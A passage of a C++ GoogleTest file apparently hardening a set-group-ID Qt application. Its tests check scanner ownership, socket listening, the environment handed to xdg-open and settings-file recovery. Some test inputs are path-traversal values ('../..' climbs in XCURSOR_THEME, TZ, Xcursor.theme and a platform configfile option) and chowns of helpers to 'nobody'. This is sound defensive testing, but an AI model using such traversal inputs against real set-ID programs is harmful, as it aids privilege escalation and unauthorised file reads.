    ASSERT_FALSE(lines.isEmpty()) << "strace recorded nothing";
    const qint64 application = lines.first().left(lines.first().indexOf(' ')).toLongLong();
    EXPECT_TRUE(startedSetId(application)) << "the kernel did not start it set-ID under strace";
    sealed.end();

    const QByteArray recorded = FixtureFiles::read(log);
    QStringList usersFiles;
    for (const QByteArray& line : recorded.split('\n')) {
        if (line.contains(QFile::encodeName(usersMac)))
            usersFiles.append(QString::fromUtf8(line));
    }
    EXPECT_TRUE(recorded.contains("\"/etc/zshrc\"")) << "it never looked at the machine's own /etc/zshrc";
    EXPECT_EQ(usersFiles.join(u'\n').toStdString(), "") << "it took the user's folder for the system's";
}

// The sealed application starts the signature scanner installed beside it (its rules
// compiled, files checked) only where that scanner and every folder above it are root's
// alone, as the administrator helper is checked; where there is none such, it starts none
// at all, not the build's it was compiled beside (a build tree under /tmp, gone since, whose
// place a user may take), and says so in its log.
struct ScannerBeside {
    const char* name;
    // Changes the installed helpers folder (libexec/brimvel, with a scanner of root's in it).
    std::function<void(const QString& helpers)> prepare;
    bool started;
};

void PrintTo(const ScannerBeside& value, std::ostream* out)
{
    *out << value.name;
}

class SealedApplicationBesideItsScanner : public ApplicationOnItsScreen<testing::TestWithParam<ScannerBeside>> {};

// Every line of the operation logs in the home.
QByteArray operationLog(const QString& home)
{
    QByteArray all;
    const QDir logs(home + u"/Library/Logs/Brimvel"_s);
    for (const QString& name : logs.entryList({u"brimvel-*.log"_s}, QDir::Files))
        all += FixtureFiles::read(logs.filePath(name));
    return all;
}

TEST_P(SealedApplicationBesideItsScanner, StartsOnlyARootsScannerInstalledBesideIt)
{
    if (QStandardPaths::findExecutable(u"strace"_s).isEmpty())
        GTEST_SKIP() << "no strace to record the programs the application starts";
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty());
    const QString installed = installedApplication(dir);
    ASSERT_FALSE(installed.isEmpty());
    const QString helpers = dir.filePath(u"installed/libexec/brimvel"_s);
    const QString scanner = helpers + u"/yr"_s;
    GetParam().prepare(helpers);

    const QString log = dir.filePath(u"started.log"_s);
    StartedApplication sealed(screen.display, home, installed);
    ASSERT_TRUE(sealed.startRecorded(SessionNames{"Plain", {}, {}}, log));
    // The scanners it started, or tried to.
    const auto scannersStarted = [&] {
        QStringList started;
        for (const RecordedFile& file : recordedFiles(FixtureFiles::read(log), QFile::encodeName(home))) {
            if (file.starts && file.asked.endsWith("/yr"))
                started.append(QString::fromUtf8(file.asked));
        }
        started.removeDuplicates();
        return started;
    };
    // Until it started a scanner, or said that it has none.
    QElapsedTimer waited;
    waited.start();
    while (sealed.running() && scannersStarted().isEmpty() && !operationLog(home).contains("] [Protection] Signature check")
           && waited.elapsed() < 4 * Waits::patient)
        QTest::qWait(200);
    const QList<RecordedFile> files = recordedFiles(FixtureFiles::read(log), QFile::encodeName(home));
    ASSERT_FALSE(files.isEmpty()) << "strace recorded nothing";
    EXPECT_TRUE(startedSetId(files.first().process)) << "the kernel did not start it set-ID under strace";
    sealed.end();

    if (GetParam().started) {
        EXPECT_EQ(scannersStarted().join(u'\n').toStdString(), scanner.toStdString());
    } else {
        EXPECT_EQ(scannersStarted().join(u'\n').toStdString(), "") << "the application said:\n" << sealed.said();
        EXPECT_TRUE(operationLog(home).contains("] [Protection] Signature check 0 items (Zero KB) — Failed: "
                                                + QFile::encodeName(scanner)))
            << operationLog(home).toStdString();
    }
}

INSTANTIATE_TEST_SUITE_P(
    Table, SealedApplicationBesideItsScanner,
    testing::Values(ScannerBeside{"RootsBesideIt", [](const QString&) {}, true},
                    ScannerBeside{"NoneBesideIt",
                                  [](const QString& helpers) { ASSERT_TRUE(QDir(helpers).removeRecursively()); }, false},
                    ScannerBeside{"TheUsersBesideIt",
                                  [](const QString& helpers) {
                                      ASSERT_EQ(::chown(QFile::encodeName(helpers + u"/yr"_s).constData(),
                                                        UserPrograms::nobody, UserPrograms::nobody),
                                                0);
                                  },
                                  false},
                    ScannerBeside{"InAFolderTheUserMayWrite",
                                  [](const QString& helpers) {
                                      ASSERT_EQ(::chown(QFile::encodeName(helpers).constData(), UserPrograms::nobody,
                                                        UserPrograms::nobody),
                                                0);
                                  },
                                  false}),
    [](const testing::TestParamInfo<ScannerBeside>& testCase) { return std::string(testCase.param.name); });

// --- Names the session hands in, which libraries join to folders of the system's ----------

// More ".." than the folders of the system's a library joins a name to are deep
// ("/usr/share/icons", "/usr/share/zoneinfo", "/var/empty/.icons"): from each, the root.
const QString climb = u"../../../../../../../.."_s;

// Where a program of the user's hands the application a name.
enum class NamePlace {
    variable,          // a variable of the session
    serversResources,  // the X server's resources (the root window's RESOURCE_MANAGER, as xrdb
                       // sets them), with the variable unset
};

// A name that climbs from the folder of the system's a library joins it to, to a folder or
// file of the user's, which holds what the library would read there.
struct ClimbingName {
    const char* name;
    NamePlace place;
    const char* key;      // the variable, or the resource ("Xcursor.theme")
    const char* value;    // "^" the climb, "%" the user's folder
    const char* planted;  // the file of the user's, in that folder
    QByteArray content;
    const char* reached;  // what of that folder the name leads to: nothing in it may be read
    // Parts of paths of the system's the library reads in its place, between "|", one of
    // which shows that it looked for its file while the record ran (the cursor library looks
    // in its "default" theme only where the theme named has no such file, or none is named);
    // none where the window shown shows it.
    const char* looked;
    bool pointer;  // whether the pointer has to cross the window for the library to look
};

void PrintTo(const ClimbingName& name, std::ostream* out)
{
    *out << name.name;
}

// The files under `folder` that the application's process opened, or tried to, as a library
// opens a file to read it: the record's lines. A folder listed, and a file the rooms' scans
// read as data (without following a link), are not of them.
QStringList readUnder(const QList<RecordedFile>& files, const QString& folder)
{
    QStringList read;
    for (const RecordedFile& file : files) {
        if (file.runs || file.starts || file.flags.contains("O_DIRECTORY") || file.flags.contains("O_NOFOLLOW"))
            continue;
        for (const QByteArray& path : {file.asked, file.opened}) {
            const QString clean = QDir::cleanPath(QFile::decodeName(path));
            if (!path.isEmpty() && (clean == folder || clean.startsWith(folder + u'/'))) {
                read.append(QString::fromLocal8Bit(file.line));
                break;
            }
        }
    }
    return read;
}

// A folder of the test's right in /tmp whose name has letters alone ("brimvel-abcdef"),
// removed at the end: Qt takes a time zone only where each part of it is at most 16 letters,
// dots, dashes and underscores long, as the parts of a home are ("/home/alice"), and the
// test's own temporary folder has longer names, and digits.
class LettersFolder {
public:
    LettersFolder()
    {
        for (int tries = 0; tries < 100 && m_path.isEmpty(); ++tries) {
            QString name = u"brimvel-"_s;
            for (int letter = 0; letter < 6; ++letter)
                name += QChar(u'a' + QRandomGenerator::global()->bounded(26));
            // Made only where no such folder was: each test has its own.
            if (QDir(u"/tmp"_s).mkdir(name))
                m_path = u"/tmp/"_s + name;
        }
    }
    ~LettersFolder()
    {
        if (!m_path.isEmpty())
            QDir(m_path).removeRecursively();
    }
    LettersFolder(const LettersFolder&) = delete;
    LettersFolder& operator=(const LettersFolder&) = delete;

    bool isValid() const { return !m_path.isEmpty(); }
    QString path() const { return m_path; }
    QString filePath(const QString& name) const { return m_path + u'/' + name; }

private:
    QString m_path;
};

class SealedApplicationUnderAClimbingName : public ApplicationOnItsScreen<testing::TestWithParam<ClimbingName>> {};

// A program of the user's hands the application a name that climbs from the folder of the
// system's a library joins it to, to a file of its own (a cursor theme, a time zone), or
// options after the platform's name that name a file of its own: the application started
// set-group-ID, recorded by strace through its first frames (the pointer crossing its window
// where a cursor is what the library looks up), reads no file there, and its window comes up
// where the user sees it. The user's folder has short names of letters, as a home has
// (LettersFolder).
TEST_P(SealedApplicationUnderAClimbingName, ReadsNoFileOfTheUsersItLeadsTo)
{
    if (QStandardPaths::findExecutable(u"strace"_s).isEmpty())
        GTEST_SKIP() << "no strace to record the files the application opens";
    const ClimbingName& named = GetParam();
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty());
    const LettersFolder mine;
    ASSERT_TRUE(mine.isValid() && FixtureFiles::setMode(mine.path(), 0755));
    ASSERT_TRUE(FixtureFiles::write(mine.filePath(QLatin1String(named.planted)), named.content)
                && givenToTheUser(mine.path()) && givenToTheUser(home));
    const QString value = QString::fromLatin1(named.value).replace(u'^', climb).replace(u'%', mine.path());
    // A connection of the test's own keeps the X server, and the resources on it, while it runs.
    const XWindows server(screen.display);
    SessionNames session{named.name, {}, {}};
    UsersProgram resources;
    if (named.place == NamePlace::variable) {
        session.variables = {QString::fromLatin1(named.key) + u'=' + value};
    } else {
        session.variables = {u"XCURSOR_THEME"_s};
        const QString resource = QString::fromLatin1(named.key) + u":\t"_s + value + u'\n';
        const QString ready = resources.start({u"resources"_s, screen.display, resource});
        ASSERT_TRUE(ready.startsWith(u"ready")) << ready.toStdString();
    }

    const QString log = dir.filePath(u"opened.log"_s);
    StartedApplication sealed(screen.display, home);
    ASSERT_TRUE(sealed.startRecorded(session, log));
    sealed.waitForItsWindow();
    EXPECT_TRUE(sealed.showsItsWindow()) << "its window did not come up where the user sees it; it said:\n"
                                         << sealed.said();
    const QByteArray started = QFile::encodeName(home);
    const auto looked = [&] {
        const QList<RecordedFile> files = recordedFiles(FixtureFiles::read(log), started);
        const QByteArrayList parts = QByteArray(named.looked).split('|');
        return std::any_of(files.begin(), files.end(), [&parts](const RecordedFile& file) {
            const auto inPath = [&file](const QByteArray& part) { return file.asked.contains(part); };
            return !file.starts && !file.asked.contains("/../") && std::any_of(parts.begin(), parts.end(), inPath);
        });
    };
    if (named.looked) {
        qputenv("DISPLAY", screen.display.toLocal8Bit());
        XInput input;
        QElapsedTimer waited;
        waited.start();
        // The pointer across the main window, which shows at the middle of the screen.
        for (int step = 0; !looked() && waited.elapsed() < Waits::patient; ++step) {
            if (named.pointer)
                input.move(QPoint(240 + 160 * (step % 6), 200 + 100 * (step % 4)));
            QTest::qWait(500);
        }
    }
    EXPECT_TRUE(sealed.running()) << sealed.said();
    const QList<RecordedFile> files = recordedFiles(FixtureFiles::read(log), started);
    ASSERT_FALSE(files.isEmpty()) << "strace recorded nothing";
    ::kill(pid_t(files.first().process), SIGKILL);
    sealed.end();

    if (named.looked) {
        EXPECT_TRUE(looked()) << "the record shows no look-up of " << named.looked;
    }
    EXPECT_EQ(readUnder(recordedFiles(FixtureFiles::read(log), started), mine.filePath(QLatin1String(named.reached)))
                  .join(u'\n')
                  .toStdString(),
              "");
}

// A platform's settings file (the offscreen platform's screens), as the tests' own.
const QByteArray platformSettings = R"({"screens": [{"name": "mine", "x": 0, "y": 0, "width": 1280, "height": 800,)"
                                    R"( "logicalDpi": 96, "logicalBaseDpi": 96, "dpr": 1}]})";

INSTANTIATE_TEST_SUITE_P(
    Table, SealedApplicationUnderAClimbingName,
    testing::Values(
        ClimbingName{"CursorThemeInTheVariable", NamePlace::variable, "XCURSOR_THEME", "^%/pointer",
                     "pointer/cursors/left_ptr", "not a cursor", "pointer", "/default/cursors/left_ptr", true},
        ClimbingName{"CursorThemeInTheServersResources", NamePlace::serversResources, "Xcursor.theme", "^%/pointer",
                     "pointer/cursors/left_ptr", "not a cursor", "pointer", "/default/cursors/left_ptr", true},
        ClimbingName{"TimeZone", NamePlace::variable, "TZ", "^%/zone", "zone", "not a zone", "zone",
                     "/usr/share/zoneinfo/|/etc/localtime", false},
        ClimbingName{"PlatformOptions", NamePlace::variable, "QT_QPA_PLATFORM", "offscreen:configfile=%/platform.json",
                     "platform.json", platformSettings, "platform.json", nullptr, false}),
    [](const testing::TestParamInfo<ClimbingName>& named) { return std::string(named.param.name); });

// --- The platform the session names ------------------------------------------------------

// The sockets of the process `pid` that wait for others to reach them, a line each ("tcp6
// 00000000000000000000000000000000:170C"): TCP's in the listening state, UDP's bound to a port
// with no peer, and local sockets that accept connections, found by the inodes of its
// descriptors (/proc/<pid>/fd, which root may read) in the tables of its network.
QStringList listeningSockets(qint64 pid)
{
    const QByteArray descriptors = QFile::encodeName(u"/proc/%1/fd"_s.arg(pid));
    DIR* folder = ::opendir(descriptors.constData());
    if (!folder)
        return {u"cannot read "_s + QFile::decodeName(descriptors)};
    QSet<QByteArray> inodes;
    while (const dirent* entry = ::readdir(folder)) {
        std::array<char, 64> target{};
        const QByteArray path = descriptors + '/' + entry->d_name;
        const ssize_t length = ::readlink(path.constData(), target.data(), target.size() - 1);
        const QByteArray text(target.data(), length > 0 ? length : 0);
        if (text.startsWith("socket:[") && text.endsWith(']'))
            inodes.insert(text.mid(8, text.size() - 9));
    }
    ::closedir(folder);

    QStringList found;
    const auto rows = [pid](const char* table) {
        QFile file(u"/proc/%1/net/%2"_s.arg(pid).arg(QLatin1String(table)));
        QList<QList<QByteArray>> fields;
        if (file.open(QIODevice::ReadOnly)) {
            const QList<QByteArray> lines = file.readAll().split('\n');
            for (qsizetype line = 1; line < lines.size(); ++line)
                fields.append(lines[line].simplified().split(' '));
        }
        return fields;
    };
    // sl local_address rem_address st … inode
    for (const char* table : {"tcp", "tcp6", "udp", "udp6"}) {
        const bool tcp = QByteArray(table).startsWith("tcp");
        for (const QList<QByteArray>& row : rows(table)) {
            if (row.size() < 10 || !inodes.contains(row[9]))
                continue;
            const bool waits = tcp ? row[3] == "0A" : (!row[1].endsWith(":0000") && row[2].endsWith(":0000"));
            if (waits)
                found.append(QLatin1String(table) + u' ' + QString::fromLatin1(row[1]));
        }
    }
    // Num RefCount Protocol Flags Type St Inode Path: a socket that accepts connections
    // carries __SO_ACCEPTCON (0x10000) among its flags.
    for (const QList<QByteArray>& row : rows("unix")) {
        if (row.size() >= 7 && inodes.contains(row[6]) && (row[3].toUInt(nullptr, 16) & 0x10000U) != 0)
            found.append(u"unix "_s + QString::fromLocal8Bit(row.size() > 7 ? row[7] : "(unnamed)"));
    }
    return found;
}

struct NamedPlatform {
    const char* name;
    const char* platform;  // QT_QPA_PLATFORM, as the session names it
};

void PrintTo(const NamedPlatform& named, std::ostream* out)
{
    *out << named.name;
}

class SealedApplicationOnANamedPlatform : public ApplicationOnItsScreen<testing::TestWithParam<NamedPlatform>> {};

// A program of the user's names, for the programs the desktop starts later, a platform of
// Qt's that draws elsewhere than on the session's display: a server of its own that others
// reach, no screen at all, the machine's screen past the display server. The application
// started set-group-ID shows its window on the session's display all the same (the test's X
// server, which DISPLAY names), and no socket of its waits for anyone to reach it.
TEST_P(SealedApplicationOnANamedPlatform, ShowsItselfOnTheSessionsDisplayAndListensNowhere)
{
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty());

    StartedApplication sealed(screen.display, home);
    ASSERT_TRUE(sealed.start(
        SessionNames{GetParam().name, {u"QT_QPA_PLATFORM="_s + QLatin1String(GetParam().platform)}, {}},
        UserPrograms::nobody));
    // Until its window shows, it ends, or it waits for others: a platform that serves the
    // window to others listens before the window is made.
    QElapsedTimer waited;
    waited.start();
    while (sealed.running() && !sealed.showsItsWindow() && listeningSockets(sealed.pid()).isEmpty()
           && waited.elapsed() < 120'000)
        QTest::qWait(100);
    EXPECT_TRUE(sealed.showsItsWindow()) << "its window did not come up on the session's display; it said:\n"
                                         << sealed.said();
    ASSERT_TRUE(sealed.running()) << sealed.said();
    EXPECT_EQ(listeningSockets(sealed.pid()).join(u'\n').toStdString(), "")
        << "it waits for others to reach it; it said:\n" << sealed.said();
}

INSTANTIATE_TEST_SUITE_P(
    Table, SealedApplicationOnANamedPlatform,
    testing::Values(NamedPlatform{"ServingTheWindow", "vnc"}, NamedPlatform{"ServingTheWindowInOtherLetters", "VNC"},
                    NamedPlatform{"WithNoScreen", "offscreen"}, NamedPlatform{"DrawingNothing", "minimal"},
                    NamedPlatform{"OnTheMachinesScreen", "eglfs"}, NamedPlatform{"OnTheFramebuffer", "linuxfb"},
                    NamedPlatform{"OnTheFramebufferWithEgl", "minimalegl"},
                    NamedPlatform{"OnTheScreenThroughVulkan", "vkkhrdisplay"},
                    NamedPlatform{"WithNoScreenBeforeTheDisplays", "offscreen;xcb"}),
    [](const testing::TestParamInfo<NamedPlatform>& named) { return std::string(named.param.name); });

// --- What the programs it starts are given ------------------------------------------------

// The environment of the first start of `program` that the record shows (its execve, whether
// the program was there or not), an entry each; empty when there is none.
QByteArrayList environmentStarted(const QByteArray& log, const QByteArray& program)
{
    const QByteArray call = "execve(\"" + program + "\", [";
    for (const QByteArray& line : log.split('\n')) {
        const qsizetype at = line.indexOf(call);
        if (at < 0)
            continue;
        // Past the list of its arguments, the list of its environment.
        qsizetype next = line.indexOf("], [", at + call.size());
        QByteArrayList entries;
        for (next = next < 0 ? line.size() : next + 4; next < line.size() && line[next] == '"';) {
            entries.append(unquoted(line, next));
            if (line.mid(next, 2) != ", ")
                break;
            next += 2;
        }
        return entries;
    }
    return {};
}

// The sealed application opens a folder in the user's programs (Settings → Logs → Open Logs
// Folder, which starts the system's opener as the user): the opener gets the session's
// environment as the start kept it, the session's home and folders among it, and none of the
// variables the application set for itself (the graphics drivers' cache switches, which
// would slow each start of the user's programs, the home of nothing, a display's cookie the
// session did not name).
TEST_F(SealedApplication, OpensAFolderWithTheSessionsEnvironment)
{
    if (QStandardPaths::findExecutable(u"strace"_s).isEmpty())
        GTEST_SKIP() << "no strace to record the programs the application starts";
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty() || !givenToTheUser(home));
    const XWindows server(screen.display);
    const SessionNames session{
        "Folders", {u"XDG_CONFIG_HOME=~/.config"_s, u"XDG_CACHE_HOME=~/.cache"_s, u"XAUTHORITY"_s}, {}};

    const QString log = dir.filePath(u"started.log"_s);
    StartedApplication sealed(screen.display, home);
    ASSERT_TRUE(sealed.startRecordedWithEnvironments(session, log));
    sealed.waitForItsWindow();
    ASSERT_TRUE(sealed.showsItsWindow()) << "its window did not come up; the application said:\n" << sealed.said();
    const QByteArray opener = "/usr/bin/xdg-open";
    ASSERT_TRUE(pressInSettings(screen.display, u"3"_s,
                                [&] { return !environmentStarted(FixtureFiles::read(log), opener).isEmpty(); }))
        << "the logs folder was not opened";
    const QByteArrayList given = environmentStarted(FixtureFiles::read(log), opener);
    EXPECT_TRUE(sealed.running()) << sealed.said();
    sealed.end();

    const QStringList sessions = sealed.environment();
    QStringList notTheSessions;
    for (const QByteArray& entry : given) {
        if (!sessions.contains(QString::fromLocal8Bit(entry)))
            notTheSessions.append(QString::fromLocal8Bit(entry));
    }
    EXPECT_EQ(notTheSessions.join(u'\n').toStdString(), "");
    EXPECT_TRUE(given.contains("HOME=" + QFile::encodeName(home))) << given.join('\n').toStdString();
    EXPECT_TRUE(given.contains("XDG_CONFIG_HOME=" + QFile::encodeName(home) + "/.config"))
        << given.join('\n').toStdString();
}

// --- The folder chooser -------------------------------------------------------------------

// The protected paths in the settings file of the home's application.
QStringList protectedPaths(const QString& home)
{
    QStringList paths;
    const QByteArray file = FixtureFiles::read(home + u"/.config/brimvel/defaults.json"_s);
    const QJsonObject settings = QJsonDocument::fromJson(file).object();
    for (const QJsonValue& path : settings.value(u"settings.whitelist"_s).toArray())
        paths.append(path.toString());
    return paths;
}

// What is typed in the folder chooser's name field, and the folder it names under the home
// (empty: the home itself).
struct TypedInTheChooser {
    const char* name;
    const char* keys;  // X key names between spaces, "+" between keys pressed together
    const char* folder;
};

void PrintTo(const TypedInTheChooser& typed, std::ostream* out)
{
    *out << typed.name;
}

class SealedApplicationsFolderChooser : public ApplicationOnItsScreen<testing::TestWithParam<TypedInTheChooser>> {};

// "~/" typed in the folder chooser's name field (Settings → Protected Items → Add), and
// taken with Return: the sealed application protects the session's home, or the folder
// typed in it, as a user's own build does, not the home of nothing its libraries see.
TEST_P(SealedApplicationsFolderChooser, TakesATildeTypedInItForTheSessionsHome)
{
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty() || !QDir().mkpath(home + u"/Projects"_s) || !givenToTheUser(home));
    const XWindows server(screen.display);
    StartedApplication sealed(screen.display, home);
    ASSERT_TRUE(sealed.start(plainSession, UserPrograms::nobody));
    sealed.waitForItsWindow();
    ASSERT_TRUE(sealed.showsItsWindow()) << "its window did not come up; the application said:\n" << sealed.said();
    ASSERT_TRUE(showFolderChooser(screen.display)) << "the folder chooser did not open";

    XInput input;
    const XWindows windows(screen.display);
    ASSERT_TRUE(QTest::qWaitFor([&] { return windows.hasFocus(chooserName); }, windowPatience))
        << "the keys do not reach the chooser";
    QElapsedTimer waited;
    for (const QString& keys : QString::fromLatin1(GetParam().keys).split(u' '))
        ASSERT_TRUE(input.chord(keys.split(u'+'))) << keys.toStdString();
    // The first Return may close the list the name field completes from.
    for (int press = 0; press < 3 && windows.shown().contains(chooserName); ++press) {
        QTest::qWait(1'000);
        input.chord({u"Return"_s});
        waited.restart();
        while (windows.shown().contains(chooserName) && waited.elapsed() < 3'000)
            QTest::qWait(100);
    }
    EXPECT_FALSE(windows.shown().contains(chooserName)) << "the chooser stayed";
    waited.restart();
    while (protectedPaths(home).isEmpty() && waited.elapsed() < Waits::patient)
        QTest::qWait(100);
    const QString folder = QString::fromLatin1(GetParam().folder);
    const QString expected = folder.isEmpty() ? home : home + u'/' + folder;
    EXPECT_EQ(protectedPaths(home).join(u'\n').toStdString(), expected.toStdString());
    EXPECT_TRUE(sealed.running()) << sealed.said();
}

INSTANTIATE_TEST_SUITE_P(
    Table, SealedApplicationsFolderChooser,
    testing::Values(TypedInTheChooser{"TildeAndSlash", "Shift_L+asciitilde slash", ""},
                    TypedInTheChooser{"TildeAndAFolder", "Shift_L+asciitilde slash Shift_L+P r o j e c t s",
                                      "Projects"}),
    [](const testing::TestParamInfo<TypedInTheChooser>& typed) { return std::string(typed.param.name); });

// --- The styles a session names ----------------------------------------------------------

enum class Shell { standard, classic };

void PrintTo(Shell shell, std::ostream* out)
{
    *out << (shell == Shell::classic ? "classic" : "standard");
}

class ApplicationUnderTheSessionsStyle
    : public ApplicationOnItsScreen<testing::TestWithParam<std::tuple<SessionNames, Shell>>> {
protected:
    bool setId() const override { return false; }
};

// Whatever widget or controls style the session names, for a style of Qt's own, one the
// system lacks, or in a controls configuration file, the window comes up in either shell,
// whole (nothing of its views fails to load), in the controls style it is drawn for: Fusion,
// with Basic for what Fusion lacks, as the controls say when they are loaded. The
// application is started as its user would start a copy without the set-group-ID bit: not
// set-ID, with every variable and option.
TEST_P(ApplicationUnderTheSessionsStyle, ShowsItsWholeWindow)
{
    const auto& [session, shell] = GetParam();
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = madeHome(dir);
    ASSERT_FALSE(home.isEmpty());
    if (shell == Shell::classic) {
        ASSERT_TRUE(FixtureFiles::write(home + u"/.config/brimvel/defaults.json"_s, R"({"brimvel.powerUser": true})"));
    }
    ASSERT_TRUE(FixtureFiles::write(home + u"/qtquickcontrols2.conf"_s, "[Controls]\nStyle=fusion\n"));
    QProcess owner;
    owner.start(u"chown"_s, {u"-R"_s, u"65534:65534"_s, home});
    ASSERT_TRUE(owner.waitForFinished(30'000) && owner.exitCode() == 0);

    // A real group that is the program's own already: the start gives no group, so the
    // kernel starts it as it starts a copy without the bit.
    SessionNames withControlsLog = session;
    withControlsLog.variables.append(u"QT_LOGGING_RULES=qt.quick.controls.qtquickcontrols2plugin.debug=true"_s);
    StartedApplication started(screen.display, home);
    ASSERT_TRUE(started.start(withControlsLog, openGroup()));
    started.waitForItsWindow();
    ASSERT_TRUE(started.showsItsWindow()) << "its window did not come up; the application said:\n" << started.said();
    EXPECT_TRUE(started.running()) << started.said();
    const std::string output = started.said();
    EXPECT_EQ(output.find("qrc:/"), std::string::npos) << output;
    EXPECT_EQ(output.find("QQmlComponent"), std::string::npos) << output;
    EXPECT_NE(output.find(R"(effective style: "Fusion")"), std::string::npos) << output;
    EXPECT_NE(output.find(R"(effective fallback style: "Basic")"), std::string::npos) << output;
}

INSTANTIATE_TEST_SUITE_P(
    Table, ApplicationUnderTheSessionsStyle,
    testing::Combine(
        testing::Values(SessionNames{"WidgetStyleFusion", {u"QT_STYLE_OVERRIDE=fusion"_s}, {}},
                        SessionNames{"WidgetStyleWindows", {u"QT_STYLE_OVERRIDE=windows"_s}, {}},
                        SessionNames{"WidgetStyleOnTheCommandLine", {}, {u"-style"_s, u"windows"_s}},
                        SessionNames{"ControlsStyleFusion", {u"QT_QUICK_CONTROLS_STYLE=fusion"_s}, {}},
                        SessionNames{"ControlsStyleMaterial", {u"QT_QUICK_CONTROLS_STYLE=Material"_s}, {}},
                        SessionNames{"ControlsStyleTheSystemLacks", {u"QT_QUICK_CONTROLS_STYLE=Breeze"_s}, {}},
                        SessionNames{"ControlsFallbackStyle", {u"QT_QUICK_CONTROLS_FALLBACK_STYLE=Material"_s}, {}},
                        SessionNames{"ControlsConfigurationFile", {u"QT_QUICK_CONTROLS_CONF=~/qtquickcontrols2.conf"_s}, {}}),
        testing::Values(Shell::standard, Shell::classic)),
    [](const testing::TestParamInfo<std::tuple<SessionNames, Shell>>& testCase) {
        return std::string(std::get<0>(testCase.param).name)
               + (std::get<1>(testCase.param) == Shell::classic ? "InTheClassicShell" : "InTheStandardShell");
    });

// --- A settings file broken by hand --------------------------------------------------------

// The settings file of the user whose home it is.
QString settingsFileOf(const QString& home)
{
    return home + u"/.config/brimvel/defaults.json"_s;
}

// A home for the user nobody whose settings file holds `bytes`, its last good copy choosing
// the classic shell where `classicCopy`, all of it nobody's; empty where it could not be made.
QString homeOverSettings(const QTemporaryDir& dir, const QByteArray& bytes, bool classicCopy)
{
    const QString home = madeHome(dir);
    if (home.isEmpty() || !FixtureFiles::write(settingsFileOf(home), bytes)
        || (classicCopy && !FixtureFiles::write(settingsFileOf(home) + u".last-good"_s, R"({"brimvel.powerUser": true})")))
        return {};
    QProcess owner;
    owner.start(u"chown"_s, {u"-R"_s, u"65534:65534"_s, home});
    return owner.waitForFinished(30'000) && owner.exitCode() == 0 ? home : QString();
}

class ApplicationOverABrokenSettingsFile : public ApplicationOnItsScreen<testing::TestWithParam<Shell>> {
protected:
    bool setId() const override { return false; }
};

// The user's settings file, edited by hand, has lost the "]" of a list above the protected
// items: the application, in either shell (the classic one chosen by the file's last good
// copy), keeps the protected item and the shell choice below it, records them for the
// notice, writes them into the settings anew and says so in its log. Before the mend it
// recorded "kept": [], wrote settings that protected nothing and said nothing of them.
TEST_P(ApplicationOverABrokenSettingsFile, KeepsTheProtectedItemsBelowAListLeftOpen)
{
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = homeOverSettings(dir,
                                          "{\n  \"settings.scanPaths\": [\"/home/me\",\n  \"settings.whitelist\": "
                                          "[\"/home/me/Taxes\"],\n  \"brimvel.powerUser\": true\n}\n",
                                          GetParam() == Shell::classic);
    ASSERT_FALSE(home.isEmpty());
    const QString file = settingsFileOf(home);

    StartedApplication started(screen.display, home);
    ASSERT_TRUE(started.start(SessionNames{"NothingNamed", {}, {}}, openGroup()));
    started.waitForItsWindow();
    ASSERT_TRUE(started.showsItsWindow()) << "its window did not come up; the application said:\n" << started.said();

    // The record the window's notice reads, and the settings written in the file's place.
    const QJsonObject record = QJsonDocument::fromJson(FixtureFiles::read(file + u".set-aside"_s)).object();
    EXPECT_EQ(record.value(u"kept"_s).toArray(), QJsonArray({u"/home/me/Taxes"_s}))
        << FixtureFiles::read(file + u".set-aside"_s).toStdString();
    EXPECT_EQ(record.value(u"keptShell"_s), QJsonValue(true));
    const QJsonObject written = QJsonDocument::fromJson(FixtureFiles::read(file)).object();
    EXPECT_EQ(written.value(u"settings.whitelist"_s).toArray(), QJsonArray({u"/home/me/Taxes"_s}))
        << FixtureFiles::read(file).toStdString();
    EXPECT_EQ(written.value(u"brimvel.powerUser"_s), QJsonValue(true));

    // What it says in its log, the same day.
    QString logged;
    for (QDirIterator logs(home, {u"brimvel-*.log"_s}, QDir::Files, QDirIterator::Subdirectories); logs.hasNext();)
        logged += QString::fromUtf8(FixtureFiles::read(logs.next()));
    EXPECT_TRUE(logged.contains(u"Its protected items could still be read and were kept (/home/me/Taxes)"_s))
        << logged.toStdString();
    EXPECT_TRUE(started.running()) << started.said();
}

INSTANTIATE_TEST_SUITE_P(Shells, ApplicationOverABrokenSettingsFile, testing::Values(Shell::standard, Shell::classic),
                         [](const testing::TestParamInfo<Shell>& testCase) {
                             return std::string(testCase.param == Shell::classic ? "Classic" : "Standard");
                         });

struct EditedFile {
    const char* name;
    QByteArray (*bytes)();  // the file as a hand edit or an editor left it
    bool classicCopy;       // its last good copy chooses the classic shell
    bool keptClassic;       // what the record keeps of its shell choice: the classic shell, else taken out
    const char* logged;     // what the log says of that choice
};

void PrintTo(const EditedFile& value, std::ostream* out)
{
    *out << value.name;
}

class ApplicationOverAnEditedSettingsFile : public ApplicationOnItsScreen<testing::TestWithParam<EditedFile>> {
protected:
    bool setId() const override { return false; }
};

// The user's settings file as a hand edit or an editor left it: 2 MB (the protected list
// and the shell choice at its top, 40,000 scan paths pasted below), saved in UTF-16, or
// with the choice of the classic shell commented out. The application keeps the protected
// item, records it for the notice, writes it into the settings anew and says so in its log;
// the choice it keeps, or takes out where it was commented out. Before the mend the 2 MB
// and the UTF-16 file were set aside unread ("kept": [], settings written anew that
// protected nothing), and the choice commented out was kept as the file's.
TEST_P(ApplicationOverAnEditedSettingsFile, KeepsWhatItProtectsAndTakesOutWhatIsCommentedOut)
{
    const EditedFile& edited = GetParam();
    const MarkedProcesses marked;
    QTemporaryDir dir;
    const QString home = homeOverSettings(dir, edited.bytes(), edited.classicCopy);
    ASSERT_FALSE(home.isEmpty());
    const QString file = settingsFileOf(home);

    StartedApplication started(screen.display, home);
    ASSERT_TRUE(started.start(SessionNames{"NothingNamed", {}, {}}, openGroup()));
    started.waitForItsWindow();
